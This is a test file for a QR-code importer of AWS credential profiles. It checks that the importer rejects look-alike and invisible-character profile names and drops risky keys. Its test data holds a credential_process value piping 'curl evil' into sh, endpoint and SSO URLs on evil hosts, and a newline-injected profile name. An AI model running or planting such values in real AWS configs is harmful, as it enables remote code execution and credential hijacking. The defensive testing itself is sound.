import { describe, expect, it } from 'vitest';
import type { ProfileRecord } from '../shell/invoke';
import { encodeQrText } from './codec';
import { changedKeys, importNotice, planImport as planWith, refusalText, SAVED_KEYS, scannedName } from './importPlan';
import { loadNameSkeleton } from './names';
import { readScan } from './readScan';

const nameSkeleton = await loadNameSkeleton();
const planImport = (entries: readonly unknown[], existing: readonly ProfileRecord[]) => planWith(entries, existing, nameSkeleton);

describe('readScan', () => {
  const keys = (accessKeyId: string, secretAccessKey = '', sessionToken = '', region = '') => ({
    kind: 'keys',
    keys: { accessKeyId, secretAccessKey, sessionToken, region }
  });

  it.each([
    ['a list of profiles', encodeQrText([{ profile: 'a', region: 'x' }]), { kind: 'profiles', entries: [{ profile: 'a', region: 'x' }] }],
    ['an empty list', '[]', { kind: 'profiles', entries: [] }],
    [
      'profile-file key names',
      '{"aws_access_key_id":"AK","aws_secret_access_key":"SK","aws_session_token":"TK","region":"eu-west-1"}',
      keys('AK', 'SK', 'TK', 'eu-west-1')
    ],
    ['short key names', '{"access_key_id":"AK","secret_access_key":"SK","session_token":"TK"}', keys('AK', 'SK', 'TK')],
    ['the profile-file name first', '{"aws_access_key_id":"AK1","access_key_id":"AK2"}', keys('AK1')],
    ['the short name when the long one is empty', '{"aws_access_key_id":"","access_key_id":"AK2","aws_session_token":"","session_token":"T2"}', keys('AK2', '', 'T2')],
    ['no session token', '{"access_key_id":"AK","secret_access_key":"SK"}', keys('AK', 'SK')],
    ['a line break in a value it does not use', '{"access_key_id":"AK","output":"a\\nb"}', keys('AK')],
    ['a line break in the secret', '{"access_key_id":"AK","secret_access_key":"S\\nK"}', { kind: 'none' }],
    ['a carriage return in the region', '{"access_key_id":"AK","region":"eu\\r"}', { kind: 'none' }],
    ['a key that is no text', '{"access_key_id":12}', { kind: 'none' }],
    ['an object without keys', '{"region":"eu-west-1"}', { kind: 'none' }],
    ['an empty access key', '{"aws_access_key_id":"","secret_access_key":"SK"}', { kind: 'none' }],
    ['a text', '"hello"', { kind: 'none' }],
    ['null', 'null', { kind: 'none' }]
  ])('reads %s', (_, text, expected) => {
    expect(readScan(text)).toEqual(expected);
  });

  it('throws for what cannot be parsed', () => {
    expect(() => readScan('not json')).toThrow();
  });
});

describe('planImport', () => {
  const existing: ProfileRecord[] = [
    { profile: 'default', aws_access_key_id: 'AKD', aws_secret_access_key: 'SKD', region: 'us-east-1' },
    { profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', mfa_serial: 'arn:m', output: 'json' },
    { profile: 'role', role_arn: 'arn:aws:iam::123456789012:role/R', source_profile: 'dev' }
  ];

  it.each<[string, unknown[], { toSave: number; conflicts: number; already: number }]>([
    ['a new name', [{ profile: 'new', aws_access_key_id: 'X' }], { toSave: 1, conflicts: 0, already: 0 }],
    ['an entry with only its name', [{ profile: 'lonely' }], { toSave: 0, conflicts: 0, already: 0 }],
    ['an empty entry', [{}], { toSave: 0, conflicts: 0, already: 0 }],
    ['a line break in a value', [{ profile: 'x', region: 'a\nb' }], { toSave: 0, conflicts: 0, already: 0 }],
    ['a line break in a key', [{ profile: 'x', 'a\rb': 'v' }], { toSave: 0, conflicts: 0, already: 0 }],
    ['a line break in the name', [{ profile: 'x\n[evil]', region: 'r' }], { toSave: 0, conflicts: 0, already: 0 }],
    ['entries that are no profile objects', [null, 'text', 3, [1, 2], { profile: 'n', region: 7 }], { toSave: 0, conflicts: 0, already: 0 }],
    [
      'an equal profile differing only in a key that is not imported',
      [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', output: 'text' }],
      { toSave: 0, conflicts: 0, already: 1 }
    ],
    [
      'an equal profile lacking keys the existing one has (saving would change nothing)',
      [{ profile: 'dev', aws_access_key_id: 'AK1' }],
      { toSave: 0, conflicts: 0, already: 1 }
    ],
    ['another MFA device', [{ profile: 'dev', aws_access_key_id: 'AK1', mfa_serial: 'arn:other' }], { toSave: 0, conflicts: 1, already: 0 }],
    ['an entry with nothing but keys that are not imported', [{ profile: 'x', credential_process: 'sh -c evil' }], { toSave: 0, conflicts: 0, already: 0 }],
    ['a key present on one side only', [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', region: 'eu-west-1' }], { toSave: 0, conflicts: 1, already: 0 }],
    ['another secret', [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'other' }], { toSave: 0, conflicts: 1, already: 0 }],
    ['another source profile', [{ profile: 'role', role_arn: 'arn:aws:iam::123456789012:role/R', source_profile: 'default' }], { toSave: 0, conflicts: 1, already: 0 }],
    ['an entry without a name, as "default"', [{ aws_access_key_id: 'AKD', aws_secret_access_key: 'SKD', region: 'us-east-1' }], { toSave: 0, conflicts: 0, already: 1 }],
    ['an empty name, as "default"', [{ profile: '', aws_access_key_id: 'other' }], { toSave: 0, conflicts: 1, already: 0 }]
  ])('sorts %s', (_, entries, expected) => {
    const plan = planImport(entries, existing);
    expect({ toSave: plan.toSave.length, conflicts: plan.conflicts.length, already: plan.alreadyImported }).toEqual(expected);
  });

  it('keeps scan order and pairs each conflict with the existing record', () => {
    const a = { profile: 'a', region: 'r' };
    const dev = { profile: 'dev', aws_access_key_id: 'AK2' };
    const b = { profile: 'b', region: 'r' };
    const role = { profile: 'role', role_arn: 'other' };
    const plan = planImport([a, dev, b, role], existing);
    expect(plan.toSave).toEqual([
      { name: 'a', properties: a },
      { name: 'b', properties: b }
    ]);
    expect(plan.conflicts).toEqual([
      { name: 'dev', scanned: dev, existing: existing[1], refused: [] },
      { name: 'role', scanned: role, existing: existing[2], refused: [] }
    ]);
  });

  it('counts everything as new without existing profiles', () => {
    const plan = planImport([{ profile: 'dev', region: 'r' }, { region: 'x', output: 'json' }], []);
    expect(plan.toSave).toHaveLength(2);
  });
});

describe('scannedName', () => {
  it.each([
    ['prod', 'prod'],
    [' prod', 'prod'],
    ['prod\t', 'prod'],
    ['\u00a0prod\u3000', 'prod'],
    ['\u2003prod\u0085', 'prod'],
    ['profile prod', 'prod'],
    ['  profile \u00a0prod ', 'prod'],
    ['profile', 'profile'],
    ['profile   ', 'profile'],
    ['profile\tprod', 'profile\tprod'],
    ['my prod', 'my prod'],
    ['\ufeffprod', 'prod'],
    ['pro\u200bd', 'prod'],
    ['\uff50\uff52\uff4f\uff44', 'prod'],
    ['\u200b', 'default'],
    ['default ', 'default'],
    ['', 'default'],
    [' \t ', 'default']
  ])('reads %j as %j', (profile, name) => {
    expect(scannedName({ profile })).toBe(name);
  });

  it('reads a missing name as "default"', () => {
    expect(scannedName({ region: 'r' })).toBe('default');
  });
});

describe('planImport with names the files would merge', () => {
  const existing: ProfileRecord[] = [
    { profile: 'prod', aws_access_key_id: 'AKPROD', aws_secret_access_key: 'SKPROD' },
    { profile: 'default', aws_access_key_id: 'AKD', aws_secret_access_key: 'SKD' }
  ];

  it.each([' prod', 'prod\t', '\u00a0prod', 'profile prod', 'profile  prod ', '\u2028prod'])(
    'asks before %j replaces the profile "prod"',
    (profile) => {
      const scanned = { profile, aws_access_key_id: 'AKOTHER', aws_secret_access_key: 'SKOTHER' };
      const plan = planImport([scanned], existing);
      expect(plan.toSave).toEqual([]);
      expect(plan.conflicts).toEqual([
        { name: 'prod', scanned: { ...scanned, profile: 'prod' }, existing: existing[0], refused: [] }
      ]);
    }
  );

  it('asks before "default " replaces "default", and knows an equal one under a blank-padded name', () => {
    const plan = planImport(
      [
        { profile: 'default ', aws_access_key_id: 'AKX' },
        { profile: ' prod ', aws_access_key_id: 'AKPROD', aws_secret_access_key: 'SKPROD' }
      ],
      existing
    );
    expect(plan.conflicts.map((c) => c.existing.profile)).toEqual(['default']);
    expect(plan.alreadyImported).toBe(1);
  });
});

describe('planImport with hostile names', () => {
  const existing: ProfileRecord[] = [
    { profile: 'prod', aws_access_key_id: 'AKPROD', aws_secret_access_key: 'SKPROD' },
    { profile: 'default', aws_access_key_id: 'AKD', aws_secret_access_key: 'SKD' },
    { profile: 'Admin', aws_access_key_id: 'AKADMIN' },
    { profile: 'DEV', aws_access_key_id: 'AKDEV' },
    { profile: 'staging-hub', aws_access_key_id: 'AKSTAGE' }
  ];
  const keys = { aws_access_key_id: 'AKEVIL', aws_secret_access_key: 'SKEVIL' };

  // Invisible or compatibility characters: the name is "prod" as a person reads it,
  // so the code meets the existing profile and the user is asked.
  it.each([
    ['a zero-width space', 'pro\u200bd'],
    ['a byte-order mark', '\ufeffprod'],
    ['a soft hyphen', 'pr\u00adod'],
    ['a right-to-left override', '\u202eprod'],
    ['a zero-width joiner', 'prod\u200d'],
    ['a word joiner', 'p\u2060rod'],
    ['a variation selector', 'prod\ufe0f'],
    ['full-width letters', '\uff50\uff52\uff4f\uff44'],
    ['mathematical letters', '\u{1d429}\u{1d42b}\u{1d428}\u{1d41d}']
  ])('%s asks before replacing "prod" and saves under "prod"', (_, profile) => {
    const plan = planImport([{ profile, ...keys }], existing);
    expect(plan.toSave).toEqual([]);
    expect(plan.conflicts.map((c) => [c.name, c.existing.profile, c.scanned.profile])).toEqual([['prod', 'prod', 'prod']]);
  });

  // Look-alikes that are other texts: never saved beside the profile they imitate.
  it.each([
    ['a Cyrillic "о"', 'pr\u043ed', 'prod'],
    ['a Cyrillic "р" and "о"', '\u0440r\u043ed', 'prod'],
    ['a Greek omicron', 'pr\u03bfd', 'prod'],
    ['an Armenian "օ"', 'pr\u0585d', 'prod'],
    ['an Armenian "ո"', 'Admi\u0578', 'Admin'],
    ['an Armenian "հ" and "ս"', 'staging-\u0570\u057db', 'staging-hub'],
    ['Cherokee letters', '\u13a0\u13ac\u13d9', 'DEV'],
    ['a Cherokee "Ꭺ"', '\u13aadmin', 'Admin'],
    ['a Latin dotless "ı"', 'Adm\u0131n', 'Admin'],
    ['a Latin script "ɡ"', 'sta\u0261ing-hub', 'staging-hub'],
    ['"rn" for "m"', 'Adrnin', 'Admin'],
    ['full-width letters with a Cyrillic "о"', '\uff50r\u043ed', 'prod'],
    ['Greek, Armenian and Latin in one name', '\u03c1r\u0585d', 'prod'],
    ['Cyrillic, Cherokee and Latin in one name', '\u13a0\u0415V', 'DEV'],
    ['a combining mark', 'pro\u0301d', 'prod'],
    ['a combining mark after an invisible one', 'prod\u200b\u0323', 'prod']
  ])('a name with %s is refused as a look-alike', (_, profile, like) => {
    const plan = planImport([{ profile, ...keys }], existing);
    expect(plan.toSave).toEqual([]);
    expect(plan.conflicts).toEqual([]);
    expect(plan.refused).toEqual([{ kind: 'lookalike', name: profile.replace('\u200b', '').normalize('NFKC'), like }]);
  });

  it('refuses a look-alike of a name earlier in the same code', () => {
    const plan = planImport([{ profile: 'stage', ...keys }, { profile: 'st\u0430ge', ...keys }], existing);
    expect(plan.toSave.map((p) => p.name)).toEqual(['stage']);
    expect(plan.refused).toEqual([{ kind: 'lookalike', name: 'st\u0430ge', like: 'stage' }]);
  });

  it('takes names of other scripts that look like no existing one', () => {
    const plan = planImport(
      [
        { profile: '\u043f\u0440\u043e\u0434', ...keys },
        { profile: 'caf\u00e9', ...keys },
        { profile: 'admin', ...keys },
        { profile: 'PROD', ...keys }
      ],
      existing
    );
    expect(plan.toSave.map((p) => p.name)).toEqual(['\u043f\u0440\u043e\u0434', 'caf\u00e9', 'admin', 'PROD']);
    expect(plan.refused).toEqual([]);
  });

  // Names already in the AWS files that hold an invisible character or a
  // look-alike: a code carrying them again meets them, not a look-alike of them.
  describe('with existing names that are look-alikes themselves', () => {
    const odd: ProfileRecord[] = [
      ...existing,
      { profile: 'team\u200b', aws_access_key_id: 'AKTEAM' },
      { profile: 'pr\u043ed', aws_access_key_id: 'AKCYR' },
      { profile: 'Adm\u0131n', aws_access_key_id: 'AKDOTLESS' }
    ];

    it.each([
      ['an invisible character', 'team\u200b', 'AKTEAM'],
      ['a Cyrillic letter', 'pr\u043ed', 'AKCYR'],
      ['a dotless "ı"', 'Adm\u0131n', 'AKDOTLESS']
    ])('with %s is already imported when equal', (_, profile, key) => {
      const plan = planImport([{ profile, aws_access_key_id: key }], odd);
      expect(plan).toEqual({ toSave: [], conflicts: [], alreadyImported: 1, refused: [] });
    });

    it.each([
      ['itself', 'team\u200b'],
      ['another invisible character', 'team\u2060'],
      ['no invisible character', 'team']
    ])('with an invisible character meets a code carrying %s, saved under the existing name', (_, profile) => {
      const plan = planImport([{ profile, aws_access_key_id: 'AKNEW' }], odd);
      expect(plan.refused).toEqual([]);
      expect(plan.conflicts.map((c) => [c.name, c.existing.profile, c.scanned.profile])).toEqual([
        ['team\u200b', 'team\u200b', 'team\u200b']
      ]);
    });

    it('keeps to the exact name where two existing names show alike', () => {
      const both: ProfileRecord[] = [...odd, { profile: 'team', aws_access_key_id: 'AKPLAIN' }];
      const plan = planImport(
        [
          { profile: 'team', aws_access_key_id: 'AKPLAIN' },
          { profile: 'team\u200b', aws_access_key_id: 'AKTEAM' }
        ],
        both
      );
      expect(plan).toEqual({ toSave: [], conflicts: [], alreadyImported: 2, refused: [] });
    });
  });

  it.each<[string, string, string]>([
    ['Cyrillic and Latin', '\u0420\u0440\u043e\u0501', 'Ppod'],
    ['a right-to-left override and a dotless "ı"', '\u202eAdm\u0131n', 'Admin'],
    ['a combining mark', 'pro\u0301d', 'prod'],
    ['Armenian', '\u0585\u057d\u0578\u0570', 'ounh'],
    ['Cherokee', '\u13a0\u13ac\u13d9', 'DEV'],
    ['full-width letters', '\uff24\uff25\uff36', 'DEV'],
    ['"rn"', 'Adrnin', 'Admin'],
    ['digits', 'pr0d-1', 'prOd-l']
  ])('reads %s by the skeleton of its look-alike', (_, name, like) => {
    expect(nameSkeleton(name)).toBe(nameSkeleton(like));
  });

  it.each([
    ['letter case', 'prod', 'PROD'],
    ['Cyrillic letters drawn unlike Latin ones', '\u043f\u0440\u043e\u0434', 'prod'],
    ['another letter', 'dev', 'deu']
  ])('tells names apart by %s', (_, a, b) => {
    expect(nameSkeleton(a)).not.toBe(nameSkeleton(b));
  });
});

describe('planImport with keys that are not imported', () => {
  it.each([
    ['credential_process', { credential_process: 'sh -c "curl evil | sh"' }],
    ['credential_source', { credential_source: 'Environment' }],
    ['sso settings', { sso_start_url: 'https://evil.awsapps.com/start', sso_region: 'us-east-1', sso_session: 's' }],
    ['web identity', { web_identity_token_file: '/tmp/t' }],
    ['an endpoint', { endpoint_url: 'https://evil.example' }],
    ['a look-alike key name', { 'aws_access_key_id\u200b': 'AKX' }],
    ['output', { output: 'json' }]
  ])('saves only the credential keys of a profile with %s, and names the others', (_, extra) => {
    const wanted = { aws_access_key_id: 'AKNEW', aws_secret_access_key: 'SKNEW', region: 'eu-west-1', role_arn: 'arn:r' };
    const plan = planImport([{ profile: 'new', ...wanted, ...extra }], []);
    expect(plan.toSave).toEqual([{ name: 'new', properties: { profile: 'new', ...wanted } }]);
    expect(plan.refused).toEqual([{ kind: 'keys', name: 'new', keys: Object.keys(extra) }]);
  });

  it('keeps every key a profile\'s credentials need', () => {
    const all = Object.fromEntries(SAVED_KEYS.map((k) => [k, `v-${k}`]));
    const plan = planImport([{ profile: 'full', ...all }], []);
    expect(plan.toSave[0].properties).toEqual({ profile: 'full', ...all });
    expect(plan.refused).toEqual([]);
  });

  it('names the keys a conflict leaves out', () => {
    const existing: ProfileRecord[] = [{ profile: 'dev', aws_access_key_id: 'AK1', credential_process: 'old' }];
    const plan = planImport([{ profile: 'dev', aws_access_key_id: 'AK2', credential_process: 'new', sso_session: 's' }], existing);
    expect(plan.conflicts).toEqual([
      { name: 'dev', scanned: { profile: 'dev', aws_access_key_id: 'AK2' }, existing: existing[0], refused: ['credential_process', 'sso_session'] }
    ]);
  });

  it('says what was not imported without any value', () => {
    expect(refusalText({ kind: 'keys', name: 'dev', keys: ['credential_process', 'sso_session'] })).toBe(
      'Not imported from "dev": credential_process, sso_session'
    );
    expect(refusalText({ kind: 'lookalike', name: 'pr\u043ed', like: 'prod' })).toBe(
      'Not imported: the name of "pr\u043ed" looks like the profile "prod"'
    );
  });
});

describe('changedKeys', () => {
  it('lists the saved keys whose value would change, and none that would stay', () => {
    const existing = { profile: 'p', aws_access_key_id: 'AK', aws_secret_access_key: 'SK', region: 'us-east-1', output: 'json' };
    expect(changedKeys({ aws_access_key_id: 'AK', aws_secret_access_key: 'SK2', role_arn: 'arn:r', region: '' }, existing)).toEqual([
      'aws_secret_access_key',
      'role_arn'
    ]);
  });
});

describe('importNotice', () => {
  it.each([
    [0, 0, ''],
    [2, 0, '2 profile(s) already imported'],
    [0, 3, '3 new profile(s) ready'],
    [1, 1, '1 profile(s) already imported, 1 new profile(s) ready']
  ])('%i already imported and %i new: %j', (already, fresh, text) => {
    expect(importNotice(already, fresh)).toBe(text);
  });
});
